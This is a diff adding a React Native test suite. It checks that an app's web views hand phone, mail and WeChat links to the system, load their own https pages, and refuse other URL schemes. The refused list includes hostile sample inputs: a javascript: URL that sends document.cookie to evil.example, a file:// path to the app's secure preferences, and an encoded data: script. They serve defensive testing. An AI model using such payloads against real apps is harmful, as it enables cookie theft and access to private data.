@@ -1,0 +1,86 @@
+import { act } from '@testing-library/react-native';
+
+import { createFakePlatform, settle, type FakePlatform } from '../../test/fakePlatform';
+import { FakeWebViews, type WebViewInstance } from '../../test/FakeWebView';
+import { renderHome } from '../../test/renderHome';
+import { renderScreen } from '../../test/renderScreen';
+
+/** Each web screen with its web view double, started as the app starts it. */
+const screens: [string, () => Promise<{ platform: FakePlatform; view: () => WebViewInstance }>][] =
+  [
+    [
+      'home screen',
+      async () => {
+        const { platform, home } = await renderHome();
+        return { platform, view: home };
+      },
+    ],
+    ...(['WebPage', 'EditorPage'] as const).map((name): (typeof screens)[number] => [
+      name,
+      async () => {
+        const views = new FakeWebViews();
+        const platform = createFakePlatform({ os: 'android' }, { WebView: views.Component });
+        renderScreen(name, { url: 'https://corvela.example/article/1' }, { platform });
+        await act(settle);
+        return { platform, view: () => views.top };
+      },
+    ]),
+  ];
+
+const forTheSystem = [
+  'tel:10086',
+  'mailto:help@corvela.example?subject=hi',
+  'weixin://dl/business/?t=abc',
+  'corvela://open.corvela.example/webPage?url=https%3A%2F%2Fcorvela.example%2Fa',
+  'TEL:10086',
+];
+
+const refused = [
+  'intent://scan/#Intent;scheme=zxing;package=com.google.zxing.client.android;end',
+  'file:///data/data/com.corvela.app/shared_prefs/secure.xml',
+  'javascript:fetch("https://evil.example/?"+document.cookie)',
+  ' javascript:alert(1)',
+  'data:text/html;base64,PHNjcmlwdD4=',
+  'blob:https://corvela.example/0f0e',
+  'content://com.android.contacts/contacts',
+  'market://details?id=com.evil',
+  'sms:10086',
+  'not an address',
+];
+
+describe.each(screens)('%s: navigations by scheme', (_name, start) => {
+  it('hands calls, mail, WeChat and the app links to the system, loading none of them', async () => {
+    const { platform, view } = await start();
+    for (const url of forTheSystem) expect(view().shouldStart(url)).toBe(false);
+    await act(settle);
+    expect(platform.linking.opened).toEqual(forTheSystem);
+  });
+
+  it('refuses every other scheme: nothing loaded, nothing opened, a warning without the address', async () => {
+    const { platform, view } = await start();
+    for (const url of refused) expect(view().shouldStart(url)).toBe(false);
+    await act(settle);
+    expect(platform.linking.opened).toEqual([]);
+    const warnings = platform.log.lines.filter((l) => l.level === 'warn');
+    expect(warnings).toHaveLength(refused.length);
+    expect(platform.log.text()).not.toMatch(/zxing|secure\.xml|cookie|PHNj|contacts|evil/);
+  });
+
+  it('still loads its web addresses in place', async () => {
+    const { view } = await start();
+    expect(view().shouldStart('https://corvela.example/mobile/list')).toBe(true);
+    expect(view().shouldStart('http://corvela.example/mobile/list')).toBe(true);
+  });
+
+  it('warns when no app takes an address, and carries on', async () => {
+    const { platform, view } = await start();
+    platform.linking.failures.fail('openBrowser');
+    expect(view().shouldStart('weixin://dl/scan')).toBe(false);
+    await act(settle);
+    expect(platform.log.lines).toContainEqual({
+      level: 'warn',
+      message: 'No app took a weixin: address',
+    });
+    expect(view().shouldStart('https://corvela.example/a')).toBe(true);
+  });
+});
